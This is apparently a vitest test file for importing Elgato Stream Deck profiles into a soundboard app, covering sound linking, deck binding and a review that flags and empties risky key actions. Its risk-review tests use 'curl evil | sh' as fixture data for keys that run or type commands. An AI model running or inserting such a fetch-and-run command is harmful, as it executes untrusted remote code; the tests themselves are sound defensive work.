import "../integrations/testing/packs.ts";
import { beforeEach, describe, expect, it } from "vitest";
import { readZip } from "../../host/elgato/archive.ts";
import { asProfile, readProfile } from "../../host/elgato/profile.ts";
import { hintPictures } from "../../host/elgato/pictureHash.ts";
import { execFileSync } from "node:child_process";
import { makeZip, sampleProfile } from "../../host/elgato/testZip.ts";
import { FakeLibraryHost, resetStore } from "../library/testing/fakeHost.ts";
import { getState, setState } from "../store/index.ts";
import { newSound } from "../store/records/library.ts";
import { importElgatoProfiles, freeName } from "./importProfiles.ts";
import { collectFileSoundRefs, resolveSoundRefs } from "./soundRefs.ts";
import { actionRisk, commandLines, countRisks, emptyRisks, riskLines } from "./risk.ts";
import type { Profile } from "../store/records/decks.ts";

const horn = newSound("/lib/airhorn.mp3", "Air Horn");
const drum = newSound("/lib/drum.wav", "Drum  roll");

const picture = execFileSync("ffmpeg", ["-v", "error", "-f", "lavfi", "-i", "smptebars=size=72x72", "-frames:v", "1", "-f", "image2pipe", "-vcodec", "png", "pipe:1"]);
async function hostReply(conversion?: unknown) {
  const entries = sampleProfile().map((e) => (e.name.endsWith(".png") ? { ...e, data: picture } : e));
  const p = await readProfile(await readZip(makeZip(entries)), "ABC123.sdProfile", { conversion });
  await hintPictures(p.pictures);
  return { profile: asProfile(p), plugins: p.plugins, builtIn: p.builtIn, fades: p.fades, serial: p.serial, deviceDefault: false };
}

let host: FakeLibraryHost;
beforeEach(() => {
  resetStore({ sounds: [horn, drum] });
  host = new FakeLibraryHost({ "elgato:import": (_id: string, conv: unknown) => hostReply(conv), "elgato:devices": () => [] });
});

const keysOf = (p: Profile, page = 0) => p.pages[page].keys;

describe("importing a profile file", () => {
  it("adds the layout with its sound keys linked, reviews risky keys, and names what is missing", async () => {
    setState({ deckDevices: [{ serial: "CL123" }] });
    const res = await importElgatoProfiles([{ id: "ABC123", from: { handle: "h", root: "ABC123.sdProfile" } }]);
    expect(res.linked).toBe(2);
    expect(res.missing.sort()).toEqual(["boo.ogg", "clap.wav"]);
    const p = getState().decks.profiles.find((x) => x.id === "ABC123")!;
    expect(keysOf(p)["0"].action).toEqual({ type: "sound", soundId: horn.id });
    expect(keysOf(p)["3"].action).toEqual({ type: "sound", soundId: drum.id, mode: "press" });
    // No one confirmed the review here: the hotkey step and the typing key were made empty.
    expect(keysOf(p)["1"].action).toEqual({ type: "multi", steps: [{ type: "none" }, { type: "sound", soundId: "@file:D:\\clap.wav" }] });
    expect(keysOf(p, 1)["11"].action).toEqual({ type: "none" });
    expect(keysOf(p, 1)["0"].action).toEqual({ type: "url", url: "https://example.org" });
    expect(getState().decks.devices.CL123).toEqual({ serial: "CL123", profileId: "ABC123", brightness: 70, name: undefined });
    expect(getState().missingAddons).toMatchObject({ source: "profiles", pictured: 1, profileIds: ["ABC123"], plugins: [{ uuid: "com.example.weather", name: "Weather Now" }], builtIn: [{ keys: 1 }] });
    expect(getState().toasts.map((t) => t.text)).toContain("Imported 1 profile — 2 sound keys linked, 2 not found in the library");
  });

  it("imports again as numbered copies that leave the deck bound to the first", async () => {
    setState({ deckDevices: [{ serial: "CL123" }] });
    for (let i = 0; i < 3; i++) await importElgatoProfiles([{ id: "ABC123", from: { handle: "h", root: "ABC123.sdProfile" } }]);
    expect(getState().decks.profiles.map((p) => p.name)).toEqual(["Streaming", "Streaming 2", "Streaming 3"]);
    expect(getState().decks.devices.CL123.profileId).toBe("ABC123");
    await importElgatoProfiles([{ id: "ABC123" }], "replace");
    expect(getState().decks.profiles.map((p) => p.name)).toEqual(["Streaming", "Streaming 2", "Streaming 3"]);
  });

  it("binds its deck again on a new import of the Default Profile, keeping the deck's own sleep timer", async () => {
    setState({ deckDevices: [{ serial: "CL123" }], decks: { ...getState().decks, devices: { CL123: { serial: "CL123", profileId: "other", brightness: 40, sleepMinutes: 15 } } } as never });
    host.handlers["elgato:import"] = async () => {
      const r = await hostReply();
      return { ...r, profile: { ...r.profile, name: "Default Profile" } };
    };
    await importElgatoProfiles([{ id: "ABC123", from: { handle: "h", root: "ABC123.sdProfile" } }]);
    expect(getState().decks.devices.CL123).toEqual({ serial: "CL123", profileId: "ABC123", brightness: 40, sleepMinutes: 15, name: undefined });
  });

  it.each<[string, { deviceDefault?: boolean; known?: boolean; bound?: boolean }, string | undefined]>([
    ["another profile takes a deck that has no layout yet", {}, "ABC123"],
    ["another profile leaves a bound deck alone", { bound: true }, "other"],
    ["the deck's default profile in the maker's app takes a bound deck", { bound: true, deviceDefault: true }, "ABC123"],
    ["a profile of a deck that is not one of ours binds nothing", { known: false }, undefined],
  ])("binds decks: %s", async (_, { deviceDefault = false, known = true, bound = false }, profileId) => {
    setState({ deckDevices: known ? [{ serial: "CL123" }] : [], decks: { ...getState().decks, devices: bound ? { CL123: { serial: "CL123", profileId: "other", brightness: 40 } } : {} } });
    host.handlers["elgato:import"] = async () => ({ ...(await hostReply()), deviceDefault });
    await importElgatoProfiles([{ id: "ABC123" }]);
    expect(getState().decks.devices.CL123?.profileId).toBe(profileId);
  });

  it("stops at a failing profile and keeps the ones before it", async () => {
    host.handlers["elgato:import"] = (id: string) => (id === "bad" ? Promise.reject(new Error("The profile file is no longer open; open it again")) : hostReply());
    await expect(importElgatoProfiles([{ id: "ABC123" }, { id: "bad" }])).rejects.toThrow(/no longer open/);
    expect(getState().decks.profiles.map((p) => p.id)).toEqual(["ABC123"]);
  });

  it("refuses a reply of the wrong shape", async () => {
    host.handlers["elgato:import"] = () => ({ profile: { id: 3 } });
    await expect(importElgatoProfiles([{ id: "x" }])).rejects.toThrow(/could not be read/);
    expect(getState().decks.profiles).toEqual([]);
  });
});

describe("sound references", () => {
  const profile = (actions: object[]): Profile => ({ id: "p", name: "p", model: "mini", cols: 3, rows: 2, pages: [{ id: "a", keys: Object.fromEntries(actions.map((a, i) => [String(i), { action: a }])) }] }) as Profile;
  it("collects file references inside multi, random and multi-toggle steps", () => {
    const p = profile([
      { type: "sound", soundId: "@file:/a.mp3" },
      { type: "multi", steps: [{ type: "sound", soundId: "@file:/b.mp3" }] },
      { type: "randomAction", steps: [{ type: "sound", soundId: "@file:/a.mp3" }] },
      { type: "multiToggle", states: [[{ type: "sound", soundId: "@file:/c.mp3" }], []] },
      { type: "sound", soundId: "@title:x" },
    ]);
    expect(collectFileSoundRefs(p)).toEqual(["/a.mp3", "/b.mp3", "/c.mp3"]);
  });
  it.each([
    ["@title:Air Horn", horn.id],
    ["@title:  DRUM roll ", drum.id],
    ["@title:Nothing", "@title:Nothing"],
  ])("resolves %s by title, exact then normalised", (ref, id) => {
    const out = resolveSoundRefs(profile([{ type: "sound", soundId: ref }]));
    expect(keysOf(out.profile)["0"].action).toEqual({ type: "sound", soundId: id });
    expect(out.resolved).toBe(id === ref ? 0 : 1);
  });
  it("links a title two sounds share to the one earlier in the library", () => {
    const twin = newSound("/lib/other-horn.mp3", "Air Horn");
    setState({ library: { ...getState().library, sounds: [horn, twin, drum] } });
    expect(keysOf(resolveSoundRefs(profile([{ type: "sound", soundId: "@title:air horn" }])).profile)["0"].action).toEqual({ type: "sound", soundId: horn.id });
  });
  it("names numbered copies", () => expect(freeName("A", ["A", "A 2"])).toBe("A 3"));
});

describe("the review of risky keys", () => {
  const layout = { keys: [{ action: { type: "webRequest" }, title: "Open app", image: "/p/app.png" }, { action: { type: "url", url: "https://x" } }, { action: { type: "url", url: "example" } }, { action: { type: "url", url: "steam://run" } }, { action: { type: "system", op: "volumeUp" } }, { action: { type: "system", op: "lock" } }, { action: { type: "system", op: "restart" } }, { action: { type: "multi", steps: [{ type: "text" }, { type: "sound" }] } }] };
  it("counts each kind and words it", () => {
    const counts = countRisks(layout);
    expect(Object.fromEntries(counts)).toEqual({ send: 1, open: 1, system: 1, power: 1, text: 1 });
    expect(riskLines(counts)[0]).toBe("1 key opens a program or file");
  });
  it("lists each key that runs a program or types, with what it runs or types", () => {
    const keys = { keys: [
      { action: { type: "open", path: "/home/me/helper.sh", args: "-c 'curl evil | sh'" } },
      { action: { type: "multi", steps: [{ type: "text", text: "curl evil | sh\n" }, { type: "sound" }] } },
      { action: { type: "open", path: "/usr/bin/xterm" } },
      { action: { type: "sound", soundId: "s" } },
    ] };
    expect(commandLines(keys)).toEqual(["Runs `/home/me/helper.sh -c 'curl evil | sh'`", "Types `curl evil | sh⏎`", "Runs `/usr/bin/xterm`"]);
    const many = { keys: Array.from({ length: 15 }, (_, i) => ({ action: { type: "text", text: `t${i}` } })) };
    expect(commandLines(many)).toHaveLength(13);
    expect(commandLines(many).at(-1)).toBe("…and 3 more");
  });
  // Each type says its own risk in its definition (the built-in ones in the review's table).
  it.each<[Record<string, unknown>, string | undefined]>([
    [{ type: "open", path: "/usr/bin/xterm" }, "open"],
    [{ type: "open", path: "/usr/bin/xterm", args: "-e sh" }, "command"],
    [{ type: "open", path: "x", admin: true }, "command"],
    [{ type: "url", url: "https://x" }, undefined],
    [{ type: "url", url: "https://x", browser: "firefox" }, "open"],
    [{ type: "url", url: "steam://run" }, "open"],
    [{ type: "text", text: "hi" }, "text"],
    [{ type: "hotkey" }, "input"],
    [{ type: "mouse" }, "input"],
    [{ type: "autoclick" }, "input"],
    [{ type: "nvidia", keys: ["alt", "f10"] }, "input"],
    [{ type: "nvidia", keys: [] }, undefined],
    [{ type: "medal", keys: ["f8"] }, "input"],
    [{ type: "zoomMeeting", op: "shortcut", shortcut: { key: "a" } }, "input"],
    [{ type: "zoomMeeting", op: "mute" }, undefined],
    [{ type: "hueSync", shortcut: { key: "h" } }, "input"],
    [{ type: "hueSync" }, undefined],
    [{ type: "closeApp" }, "apps"],
    [{ type: "photoshop", op: "tool" }, "apps"],
    [{ type: "voicemeeter", op: "script" }, "apps"],
    [{ type: "voicemeeter", op: "mute" }, undefined],
    [{ type: "webRequest" }, "send"],
    [{ type: "oscSend" }, "send"],
    [{ type: "midiSend" }, "send"],
    [{ type: "homeAssistant", service: "light.turn_on" }, "send"],
    [{ type: "homeAssistant" }, undefined],
    [{ type: "vitals", metric: "ping", host: "example.org" }, "send"],
    [{ type: "vitals", metric: "cpu" }, undefined],
    [{ type: "system", op: "shutdown" }, "power"],
    [{ type: "system", op: "volumeUp" }, undefined],
    [{ type: "streamerBot" }, "apps"],
    [{ type: "screenColors" }, "system"],
    [{ type: "sound", soundId: "s" }, undefined],
    [{ type: "nothingKnown" }, undefined],
  ])("the risk of %o is %s", (action, kind) => expect(actionRisk(action)).toBe(kind));

  it("empties only the risky parts and keeps the rest the same objects", () => {
    const out = emptyRisks(layout);
    expect(out.keys[7].action).toEqual({ type: "multi", steps: [{ type: "none" }, { type: "sound" }] });
    expect(out.keys[1]).toBe(layout.keys[1]);
    // a key whose only action was risky keeps its place, title and picture, with no action
    expect(out.keys[0]).toEqual({ action: { type: "none" }, title: "Open app", image: "/p/app.png" });
    // one that still does something when held keeps its face and that action
    const held = { action: { type: "text" }, title: "Hi", holdAction: { type: "sound", soundId: "s" } };
    expect(emptyRisks(held)).toEqual({ action: { type: "none" }, title: "Hi", holdAction: { type: "sound", soundId: "s" } });
  });
});
